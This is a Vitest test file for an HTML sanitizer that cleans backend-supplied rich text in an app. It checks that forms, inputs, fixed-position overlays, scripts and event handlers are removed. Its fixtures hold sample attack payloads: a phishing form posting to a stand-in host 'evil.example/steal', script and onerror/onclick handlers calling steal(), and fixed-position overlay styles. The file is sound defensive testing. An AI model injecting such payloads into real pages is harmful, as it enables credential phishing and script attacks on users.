// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './cryptoHtml'

const shown = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('rich texts from a backend', () => {
  it.each([
    ['a form', '<form action="https://evil.example/steal"><p>请重新登录</p></form>', 'form'],
    ['an input', '<p>手机号<input name="mobile"></p>', 'input'],
    ['a button', '<p><button>领取</button></p>', 'button'],
    ['a select', '<select><option>1</option></select>', 'select'],
    ['a textarea', '<textarea>验证码</textarea>', 'textarea'],
  ])('drop %s, which could ask the driver for data inside the app', (_, html, tag) => {
    expect(shown(html).querySelector(tag)).toBeNull()
  })

  it.each([['position: fixed'], ['position:sticky'], ['POSITION: Fixed !important']])('drop %s, which could lay a fake screen over the app, and keep the other styles', (position) => {
    const p = shown(`<p style="color: red; ${position}; top: 0">通知</p>`).querySelector('p')
    expect(p?.getAttribute('style') ?? '').not.toMatch(/position/i)
    expect(p?.style.color).toBe('red')
  })

  it('keeps position relative', () => {
    expect(shown('<p style="position: relative">x</p>').querySelector('p')?.style.position).toBe('relative')
  })

  it('gives external links rel="noopener noreferrer", and keeps the text and its link', () => {
    const a = shown('<p>详见<a href="https://partner.example/rules" target="_blank">活动规则</a></p>').querySelector('a')
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer')
    expect(a?.getAttribute('href')).toBe('https://partner.example/rules')
    expect(a?.textContent).toBe('活动规则')
  })

  it('still drops scripts and handlers', () => {
    const box = shown('<p onclick="steal()">x<script>steal()</script><img src="x" onerror="steal()"></p>')
    expect(box.innerHTML).not.toMatch(/script|onclick|onerror/)
  })
})
